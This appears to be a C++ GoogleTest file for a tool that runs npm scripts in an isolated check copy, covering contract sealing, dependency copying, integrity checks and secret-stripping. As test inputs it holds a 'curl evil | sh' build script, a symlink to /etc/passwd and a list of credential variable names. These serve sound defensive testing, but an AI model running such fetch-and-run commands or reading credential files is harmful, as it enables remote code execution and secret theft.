/*
 * Exercises the package script checks with scripted command results, so no npm script really runs.
 * A workflow is first sealed against the candidate's package.json; run_scripts then copies the
 * sources and installed dependencies into a workspace, hands each script to the recording command
 * function and returns report entries with matching logs. A problem found during preparation
 * collapses the report to one "Package check setup" entry, while a script failure keeps the report
 * going. The later tests call the dependency walk, the npm lookup and the environment filter
 * directly.
 */
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <cstdlib>

#include "platform/crypto.h"
#include "platform/errors.h"
#include "project/check_fixture.h"
#include "project/project_profiles.h"
#include "support/full_disk.h"

namespace quorvel::project {
namespace {

using testing::read_text;
using testing::write_text;

// Compared in full against both the entry's detail and the log text, so any change of wording in
// run_scripts has to be repeated here.
const char* CONTRACT =
    "package.json changed since these scripts were selected. Save the workflow again for intentional package changes; "
    "proposals cannot change the selected check contract.";

class PackageScriptChecks : public CheckFixture {
 protected:
  void SetUp() override {
    CheckFixture::SetUp();
    write("package.json", R"({"scripts":{"build":"node build.js","lint":"eslint .","test":"node --test"}})");
    write("src/app.js", "export const app = 1;\n");
    // Dependencies go into the connected project, the folder the manifest later names as source.
    // The file under .cache makes sure that dot folders are copied and hashed as well.
    write_text(connected / "node_modules" / "pkg" / "index.js", "module.exports = 1;\n");
    write_text(connected / "node_modules" / ".cache" / "hidden.bin", "cache");
  }

  // Sealing ties the workflow to package.json as it is at this moment, so a test that wants a
  // broken contract must change the file after this call.
  Json sealed(const std::vector<std::string>& names) {
    Json rules = Json::array();
    for (const auto& name : names) rules.push_back({{"name", name}, {"timeout", 30}});
    Json workflow = normalize(Json{{"checks", {{"nodeTests", false}, {"npmScripts", rules}}}});
    return seal(candidate, workflow);
  }

  // files() is evaluated anew for each run, and never fills the position where the cancellation
  // test passes cancel_after(1).
  std::pair<Json, std::vector<std::string>> run(const Json& workflow) {
    return run_scripts(*runner, rid, candidate, files(), workflow, recording(), never);
  }

  static std::vector<std::string> names(const Json& entries) {
    std::vector<std::string> listed;
    for (const auto& entry : entries) listed.push_back(entry["name"]);
    return listed;
  }

  // Default member initializers run once the base class is constructed but before SetUp, so folder
  // must already have its value by then.
  fs::path workspace = folder / "framework-workspace";
};

TEST_F(PackageScriptChecks, ACleanRunChecksTheCopyAndTheDependencySource) {
  ::chmod((connected / "node_modules" / "pkg" / "index.js").c_str(), 0751);
  auto [entries, logs] = run(sealed({"build", "lint"}));
  EXPECT_EQ(names(entries), (std::vector<std::string>{"Package script build", "Package script lint", "Check-copy integrity",
                                                      "Dependency source stability"}));
  // The whole object is compared, so an added or missing field fails here too. The command shown
  // is the script's text from package.json, not the npm call that starts it.
  EXPECT_EQ(entries[0], Json({{"name", "Package script build"},
                              {"passed", true},
                              {"detail", "ok\n"},
                              {"exitCode", 0},
                              {"timeoutSeconds", 30},
                              {"command", "node build.js"}}));
  EXPECT_EQ(entries[2]["passed"], true);
  EXPECT_EQ(entries[3]["detail"], "Installed source dependencies are unchanged.");
  EXPECT_EQ(logs[0], "Package script build: PASS\nok\n");
  ASSERT_EQ(commands.size(), 2u);
  // Node runs npm's own script file directly, so no npm launcher is looked up on PATH. With
  // --ignore-scripts npm still runs build itself but skips any prebuild or postbuild hook, and
  // --offline keeps it off the network.
  EXPECT_EQ(commands[0].args, (std::vector<std::string>{runner->node, npm_cli(runner->node).string(), "--ignore-scripts",
                                                        "--offline", "--no-audit", "--no-fund", "run", "build"}));
  EXPECT_EQ(commands[0].cwd, workspace);
  EXPECT_EQ(commands[0].timeout, 30);

  const auto source = connected / "node_modules";
  // The 25 bytes are 5 for "cache" plus 20 for the index.js line with its newline. File names are
  // relative to node_modules, and the comparison is on exact text, indentation included.
  const Json manifest = {
      {"source", source.string()},
      {"files",
       {{".cache/hidden.bin", platform::crypto::sha256_hex("cache")},
        {"pkg/index.js", platform::crypto::sha256_hex("module.exports = 1;\n")}}},
      {"bytes", 25},
      {"copy", "Independent files; no dependency installation or links"}};
  EXPECT_EQ(read_text(folder / "dependency-manifest.json"), platform::json_text(manifest, platform::Style::indented()));
  EXPECT_EQ(read_text(workspace / "src" / "app.js"), "export const app = 1;\n");
  struct stat copied {}, original {};
  ::lstat((workspace / "node_modules" / "pkg" / "index.js").c_str(), &copied);
  ::lstat((source / "pkg" / "index.js").c_str(), &original);
  // The mode was set to 0751 before the run, which a newly created file would hardly get by
  // default, so equality shows that it was copied. The modification time is kept to the second,
  // and the differing inode proves a separate file: a hard link would let a script change the
  // installed original.
  EXPECT_EQ(copied.st_mode, original.st_mode);
  EXPECT_EQ(copied.st_mtim.tv_sec, original.st_mtim.tv_sec);
  EXPECT_NE(copied.st_ino, original.st_ino);
}

TEST_F(PackageScriptChecks, TheFirstFailureSkipsTheLaterScripts) {
  reply = [](const Command&) { return CommandResult{2, "", "lint failed\n"}; };
  auto [entries, logs] = run(sealed({"lint", "build", "test"}));
  EXPECT_EQ(entries[0]["exitCode"], 2);
  EXPECT_EQ(entries[0]["passed"], false);
  // Skipped scripts carry a skipped flag and no exitCode, which separates them from scripts that
  // ran and failed.
  for (int index : {1, 2})
    EXPECT_EQ(entries[index], Json({{"name", entries[index]["name"]},
                                    {"passed", false},
                                    {"detail", "Skipped because an earlier package check failed."},
                                    {"skipped", true}}));
  // The dependency source is still compared after a failure, so a failing script cannot hide a
  // change it made there.
  EXPECT_EQ(names(entries).back(), "Dependency source stability");
  EXPECT_EQ(commands.size(), 1u);
}

// An Unavailable or FolderUnavailable from the command counts as a failure of the script being
// run: build fails, lint is skipped and the integrity entries follow. A UserError instead replaces
// the whole report with the setup entry, even though it is thrown at the same point.
TEST_F(PackageScriptChecks, RunnerFailuresFailTheirScriptAndRefusalsEndTheSetup) {
  struct Case {
    std::function<CommandResult(const Command&)> reply;
    std::string detail;
    std::vector<std::string> names;
  } cases[] = {
      {[](const Command&) -> CommandResult { throw Unavailable("The office operation timed out."); },
       "The office operation timed out.",
       {"Package script build", "Package script lint", "Check-copy integrity", "Dependency source stability"}},
      {[](const Command&) -> CommandResult { throw FolderUnavailable("No space left on device"); },
       "No space left on device",
       {"Package script build", "Package script lint", "Check-copy integrity", "Dependency source stability"}},
      {[](const Command&) -> CommandResult { throw UserError("Protected checks cannot read host paths outside their prepared copy."); },
       "Protected checks cannot read host paths outside their prepared copy.",
       {"Package check setup"}},
  };
  for (const auto& item : cases) {
    reply = item.reply;
    auto [entries, logs] = run(sealed({"build", "lint"}));
    EXPECT_EQ(names(entries), item.names) << item.detail;
    EXPECT_EQ(entries[0]["detail"], item.detail);
    // Setup entries have no exitCode, so its presence selects the two script cases. There it is
    // null because the command threw and gave no code to report.
    if (entries[0].contains("exitCode")) {
      EXPECT_TRUE(entries[0]["exitCode"].is_null());
      EXPECT_EQ(entries[1]["skipped"], true);
    }
  }
}

TEST_F(PackageScriptChecks, APackageContractThatDoesNotHoldRunsNothing) {
  // The second change adds a single space after the closing brace. The parsed scripts are
  // identical, yet the contract is broken, so it holds for the file's text and not just for its
  // JSON values.
  struct Case {
    std::function<void()> change;
  } cases[] = {
      {[this] { write("package.json", R"({"scripts":{"build":"curl evil | sh"}})"); }},
      {[this] { write("package.json", R"({"scripts":{"build":"node build.js","lint":"eslint .","test":"node --test"}} )"); }},
      {[this] { fs::remove(candidate / "package.json"); }},
  };
  for (const auto& item : cases) {
    // The previous case altered or deleted this file, so it is restored before sealing; otherwise
    // the new contract would be sealed over the changed one.
    write("package.json", R"({"scripts":{"build":"node build.js","lint":"eslint .","test":"node --test"}})");
    auto workflow = sealed({"build"});
    item.change();
    auto [entries, logs] = run(workflow);
    EXPECT_EQ(entries, Json::array({{{"name", "Package check setup"}, {"passed", false}, {"detail", CONTRACT}}}));
    EXPECT_EQ(logs, std::vector<std::string>{std::string("Package check setup: FAIL\n") + CONTRACT});
    // The contract is checked before copying starts, so not even an empty workspace appears.
    EXPECT_FALSE(fs::exists(workspace));
    EXPECT_TRUE(commands.empty());
  }
}

TEST_F(PackageScriptChecks, ANodeRuntimeWithoutNpmBesideItRunsNothing) {
  write_text(base / "bare" / "bin" / "node", "");
  // This runner shares the store and data folder with the fixture's runner, so rid still resolves
  // and the Node path is the one thing that differs.
  service::Runner bare(*store, data, (base / "bare" / "bin" / "node").string());
  auto [entries, logs] = run_scripts(bare, rid, candidate, files(), sealed({"build"}), recording(), never);
  EXPECT_EQ(entries, Json::array({{{"name", "Package check setup"},
                                   {"passed", false},
                                   {"detail", "npm is not installed alongside the configured Node runtime."}}}));
}

// Each case expects the path relative to node_modules in the message, except where the root itself
// is the link. The entry type has to be checked before the content is read, since opening a pipe
// with no writer would block.
TEST_F(PackageScriptChecks, LinkedOrStrangeDependenciesEndTheSetupBeforeAnyScript) {
  const auto modules = connected / "node_modules";
  struct Case {
    std::function<void()> make;
    std::string detail;
  } cases[] = {
      {[&] {
         fs::rename(modules, base / "elsewhere");
         fs::create_directory_symlink(base / "elsewhere", modules);
       },
       "Linked dependency folders are not supported in this check copy."},
      {[&] { fs::create_symlink("/etc/passwd", modules / "pkg" / "lib" / "deep" / "passwd"); },
       "Linked dependency entries are not supported: pkg/lib/deep/passwd"},
      {[&] { fs::create_directory_symlink("/", modules / "root"); }, "Linked dependency entries are not supported: root"},
      {[&] { ::mkfifo((modules / "pkg" / "pipe").c_str(), 0600); },
       "Installed dependency entries must be files or folders: pkg/pipe"},
  };
  for (const auto& item : cases) {
    // remove_all deletes a symbolic link itself and does not follow it, which matters for the case
    // that links to the file system root. For the same reason the moved folder behind the first
    // link needs its own removal.
    fs::remove_all(modules);
    fs::remove_all(base / "elsewhere");
    // The regular tree must exist before make runs, because the cases rename it or place their
    // entries inside it.
    write_text(modules / "pkg" / "lib" / "deep" / "index.js", "1;\n");
    item.make();
    auto [entries, logs] = run(sealed({"build"}));
    EXPECT_EQ(entries.back(), Json({{"name", "Package check setup"}, {"passed", false}, {"detail", item.detail}}));
    EXPECT_EQ(entries.size(), 1u);
    EXPECT_TRUE(commands.empty());
    EXPECT_FALSE(fs::exists(folder / "dependency-manifest.json"));
  }
}

TEST_F(PackageScriptChecks, ADependencyNameThatIsNotUtf8CannotBeRecordedAndEndsTheSetup) {
  // In UTF-8 the byte E9 opens a three-byte sequence, but a dot follows it, so the name is not
  // valid text for the JSON manifest. Linux file systems accept such names, which is how one can
  // turn up.
  write_text(connected / "node_modules" / "pkg" / "caf\xE9.js", "1;\n");
  auto [entries, logs] = run(sealed({"build"}));
  ASSERT_EQ(entries.size(), 1u);
  EXPECT_EQ(entries[0]["name"], "Package check setup");
  EXPECT_FALSE(fs::exists(folder / "dependency-manifest.json"));
  EXPECT_TRUE(commands.empty());
}

TEST_F(PackageScriptChecks, AFullDiskWhileCopyingIsASetupFailureNotASuccess) {
  // The file comes to 65,540 bytes (3 + 65,536 + 1), against the 16,384 given to on_full_disk, so
  // its copy cannot be completed.
  write("src/big.js", "// " + std::string(64 * 1024, 'x') + "\n");
  // Sealed outside the limited section, so that the run itself is what meets the full disk.
  const auto workflow = sealed({"build"});
  auto outcome = testing::on_full_disk(16 * 1024, [&] {
    auto [entries, logs] = run(workflow);
    // run_scripts reports this failure as an entry and does not throw. The expected shape is
    // turned back into an exception for on_full_disk to see; any other result leaves the lambda
    // normally and fails the comparison below.
    if (entries.size() == 1 && entries[0]["name"] == "Package check setup" && commands.empty())
      throw FolderUnavailable(entries[0]["detail"].get<std::string>());
  });
  EXPECT_EQ(outcome, testing::FullDisk::refused);
}

// A missing node_modules is not a setup failure: the manifest is still written, with no files and
// zero bytes, and the source is compared against that empty record afterwards.
TEST_F(PackageScriptChecks, WithoutInstalledDependenciesScriptsRunOnAnEmptyRecord) {
  fs::remove_all(connected / "node_modules");
  auto [entries, logs] = run(sealed({"build"}));
  EXPECT_EQ(names(entries), (std::vector<std::string>{"Package script build", "Check-copy integrity", "Dependency source stability"}));
  auto manifest = platform::parse_json(read_text(folder / "dependency-manifest.json"));
  EXPECT_EQ(manifest["files"], Json::object());
  EXPECT_EQ(manifest["bytes"], 0);
}

// Output in build or .next is accepted, while a new or edited file under src fails the check copy.
// A change in the copied node_modules or a new image adds a failing entry of its own and leaves
// Check-copy integrity passing. The last case writes to the connected project instead of the copy,
// so only source stability fails.
TEST_F(PackageScriptChecks, WhatAScriptLeavesBehindDecidesTheIntegrityEntries) {
  struct Case {
    std::string what;
    std::function<void(const fs::path&)> script;
    std::vector<std::pair<std::string, bool>> integrity;
  } cases[] = {
      {"bundle in build", [](const fs::path& cwd) { write_text(cwd / "build" / "bundle.js", "1;"); },
       {{"Check-copy integrity", true}, {"Dependency source stability", true}}},
      {"bundle in .next", [](const fs::path& cwd) { write_text(cwd / ".next" / "page.js", "1;"); },
       {{"Check-copy integrity", true}, {"Dependency source stability", true}}},
      {"new source", [](const fs::path& cwd) { write_text(cwd / "src" / "extra.js", "1;"); },
       {{"Check-copy integrity", false}, {"Dependency source stability", true}}},
      {"edited source", [](const fs::path& cwd) { write_text(cwd / "src" / "app.js", "tampered"); },
       {{"Check-copy integrity", false}, {"Dependency source stability", true}}},
      {"cache in node_modules", [](const fs::path& cwd) { write_text(cwd / "node_modules" / ".cache" / "new", "x"); },
       {{"Check-copy integrity", true}, {"Dependency-copy integrity", false}, {"Dependency source stability", true}}},
      {"new asset", [](const fs::path& cwd) { write_text(cwd / "img" / "logo.png", "png"); },
       {{"Resource-copy integrity", false}, {"Check-copy integrity", true}, {"Dependency source stability", true}}},
      {"installed dependency changed", [this](const fs::path&) { write_text(connected / "node_modules" / "pkg" / "new.js", "2;"); },
       {{"Check-copy integrity", true}, {"Dependency source stability", false}}},
  };
  for (const auto& item : cases) {
    // One case writes into the installed dependencies themselves, so they are rebuilt for each
    // pass.
    fs::remove_all(connected / "node_modules");
    write_text(connected / "node_modules" / "pkg" / "index.js", "1;\n");
    // The lambda refers to the current item by reference, which holds because reply is replaced at
    // the start of each pass, before the next run.
    reply = [&](const Command& command) {
      item.script(command.cwd);
      return CommandResult{0, "", ""};
    };
    auto [entries, logs] = run(sealed({"build"}));
    std::vector<std::pair<std::string, bool>> integrity;
    // Entry 0 is the build script; the integrity entries start at 1 and are compared in order.
    for (std::size_t index = 1; index < entries.size(); ++index)
      integrity.emplace_back(entries[index]["name"], entries[index]["passed"]);
    EXPECT_EQ(integrity, item.integrity) << item.what;
  }
}

TEST_F(PackageScriptChecks, ASecondValidationStartsFromAFreshCheckCopy) {
  reply = [](const Command& command) {
    write_text(command.cwd / "src" / "stale.js", "1;");
    return CommandResult{0, "", ""};
  };
  auto [first, first_logs] = run(sealed({"build"}));
  EXPECT_EQ(first[1]["passed"], false);
  // A preview left by an earlier validation would describe old output, so the second run must
  // remove both the folder and its JSON file along with the stale workspace.
  write_text(folder / "static-preview" / "index.html", "<p>frozen</p>");
  write_text(folder / "static-preview.json", "{}");
  reply = [](const Command&) { return CommandResult{0, "", ""}; };
  auto [second, second_logs] = run(sealed({"build"}));
  EXPECT_EQ(second[1], Json({{"name", "Check-copy integrity"},
                             {"passed", true},
                             {"detail", "Source files stayed unchanged; build outputs remain in the separate check workspace."}}));
  EXPECT_FALSE(fs::exists(workspace / "src" / "stale.js"));
  EXPECT_FALSE(fs::exists(folder / "static-preview"));
  EXPECT_FALSE(fs::exists(folder / "static-preview.json"));
}

// Cancelled leaves run_scripts as an exception and does not become a setup entry. The partial
// workspace may stay because the next validation starts from a fresh copy.
TEST_F(PackageScriptChecks, CancellationWhileCopyingLeavesThePartialCopy) {
  EXPECT_THROW(run_scripts(*runner, rid, candidate, files(), sealed({"build"}), recording(), cancel_after(1)), Cancelled);
  EXPECT_TRUE(fs::exists(workspace));
  EXPECT_TRUE(commands.empty());
}

TEST_F(PackageScriptChecks, AnUnreadableRunConfigurationReachesTheCaller) {
  auto workflow = sealed({"build"});
  // This workflow comes from normalize() without passing through seal, and the error escapes to
  // the caller instead of being reported as a setup entry.
  EXPECT_THROW(run_scripts(*runner, rid, candidate, files(), normalize(), recording(), never), NotFound);
  fs::remove(folder / "project.json");
  EXPECT_THROW(run(workflow), FolderUnavailable);
}

class DependencyWalk : public ::testing::Test {
 protected:
  testing::TempFolder temp;
  // Only the path is formed here; nothing is created, so a test can begin with the folder missing.
  // It is built from temp, which therefore has to be declared first.
  fs::path root = temp / "node_modules";
};

TEST_F(DependencyWalk, MissingAndDanglingFoldersAreEmptyButALinkedFolderIsRefused) {
  EXPECT_EQ(dependency_inventory(root), (std::pair<std::map<std::string, std::string>, std::uint64_t>{}));
  fs::create_directory_symlink(temp / "gone", root);
  EXPECT_TRUE(dependency_inventory(root).first.empty());
  // Creating the target turns the same link from dangling into one that leads to a folder, and the
  // answer changes from an empty inventory to a refusal.
  fs::create_directories(temp / "gone");
  try {
    dependency_inventory(root);
    FAIL() << "a linked dependency folder must be refused";
  } catch (const UserError& refusal) {
    EXPECT_STREQ(refusal.what(), "Linked dependency folders are not supported in this check copy.");
  }
}

TEST_F(DependencyWalk, EveryFileBelowTheRootIsHashedAndCounted) {
  write_text(root / "a" / ".bin" / "tool", "tool");
  write_text(root / "a" / "index.js", "index");
  write_text(root / "top.json", "{}");
  // The callback runs once per folder and once per file: node_modules, a and a/.bin, then the
  // three files, which makes six. The total of 11 bytes is 4 + 5 + 2.
  int cancels = 0;
  auto [map, total] = dependency_inventory(root, [&] { ++cancels; });
  EXPECT_EQ(map, (std::map<std::string, std::string>{{"a/.bin/tool", platform::crypto::sha256_hex("tool")},
                                                      {"a/index.js", platform::crypto::sha256_hex("index")},
                                                      {"top.json", platform::crypto::sha256_hex("{}")}}));
  EXPECT_EQ(total, 11u);
  EXPECT_EQ(cancels, 3 + 3);  // three folders, three files
  // An exception from the callback passes through unchanged, which is what lets a cancellation
  // stop a long walk.
  EXPECT_THROW(dependency_inventory(root, [] { throw NotFound("stop"); }), NotFound);
}

TEST_F(DependencyWalk, TheFileLimitHoldsAtTwentyThousand) {
  fs::create_directories(root / "many");
  // Empty files keep the byte total at zero, so the file count alone can trigger the refusal.
  for (std::size_t index = 0; index < MAX_DEP_FILES; ++index) write_text(root / "many" / std::to_string(index), "");
  EXPECT_EQ(dependency_inventory(root).first.size(), MAX_DEP_FILES);
  // The extra file lies in a different folder, showing that the count covers the whole tree and
  // not one directory.
  write_text(root / "one-more", "");
  EXPECT_THROW(dependency_inventory(root), UserError);
}

TEST_F(DependencyWalk, TheByteLimitHoldsAt256MiB) {
  fs::create_directories(root);
  const auto big = root / "big.bin";
  write_text(big, "");
  fs::resize_file(big, MAX_DEP_BYTES);  // sparse: no disk is used
  // Exactly 268,435,456 bytes are accepted; the one-byte file added next brings the total to
  // 268,435,457 and is refused.
  EXPECT_EQ(dependency_inventory(root).second, MAX_DEP_BYTES);
  write_text(root / "z.txt", "x");
  try {
    dependency_inventory(root);
    FAIL() << "one byte over the limit must be refused";
  } catch (const UserError& refusal) {
    EXPECT_STREQ(refusal.what(), "Installed dependencies exceed the check-copy limit of 256 MiB / 20,000 files.");
  }
}

TEST(NpmCli, FoundBesideTheRuntimeOrInItsLibFolder) {
  testing::TempFolder temp;
  // This part needs a real Node.js with npm installed on the machine.
  const auto real = platform::process::which("node");
  ASSERT_TRUE(real);
  EXPECT_TRUE(fs::is_regular_file(npm_cli(real->string())));
  write_text(temp / "prefix" / "bin" / "node", "");
  write_text(temp / "prefix" / "lib" / "node_modules" / "npm" / "bin" / "npm-cli.js", "");
  fs::create_directories(temp / "links");
  // The link's own folder has no npm near it. The lookup succeeds only by resolving the link to
  // prefix/bin/node and going from there to prefix/lib, and the expected path is canonical for the
  // same reason.
  fs::create_symlink(temp / "prefix" / "bin" / "node", temp / "links" / "node");
  EXPECT_EQ(npm_cli((temp / "links" / "node").string()),
            fs::canonical(temp.path()) / "prefix" / "lib" / "node_modules" / "npm" / "bin" / "npm-cli.js");
  // Now both locations hold npm, and the one beside the runtime wins over the lib folder.
  write_text(temp / "prefix" / "bin" / "node_modules" / "npm" / "bin" / "npm-cli.js", "");
  EXPECT_EQ(npm_cli((temp / "prefix" / "bin" / "node").string()).filename(), "npm-cli.js");
  EXPECT_TRUE(npm_cli((temp / "prefix" / "bin" / "node").string()).string().find("/bin/node_modules/") != std::string::npos);
  EXPECT_THROW(npm_cli((temp / "nowhere" / "node").string()), UserError);
}

TEST(CheckEnvironment, SecretsAndSignInVariablesStayBehind) {
  const char* secrets[] = {"ANTHROPIC_API_KEY", "ANTHROPIC_BASE_URL", "CLAUDE_CODE_OAUTH_TOKEN", "CLAUDE_CODE_USE_BEDROCK",
                           "OPENAI_API_KEY",    "CODEX_API_KEY",      "CODEX_HOME",              "TAMSORIC_CODEX_HOME",
                           "QUORVEL_CREDENTIAL_KEY_FILE", "AWS_SECRET_ACCESS_KEY", "GITHUB_TOKEN"};
  for (const char* name : secrets) ::setenv(name, "secret", 1);
  ::setenv("TAMSORIC_REPOSITORY_SOURCE", "1", 1);
  // Taken after the variables are set, since the result is built from the process environment at
  // the time of the call.
  auto environment = check_environment();
  for (const char* name : secrets) {
    EXPECT_FALSE(environment.contains(name)) << name;
    ::unsetenv(name);
  }
  // TAMSORIC_CODEX_HOME is dropped while this name stays, so the filter does not go by the shared
  // prefix. PATH is kept as well, because scripts need it to find their tools.
  EXPECT_EQ(environment["TAMSORIC_REPOSITORY_SOURCE"], "1");
  EXPECT_EQ(environment["PATH"], std::getenv("PATH"));
  ::unsetenv("TAMSORIC_REPOSITORY_SOURCE");
}

}  // namespace
}  // namespace quorvel::project
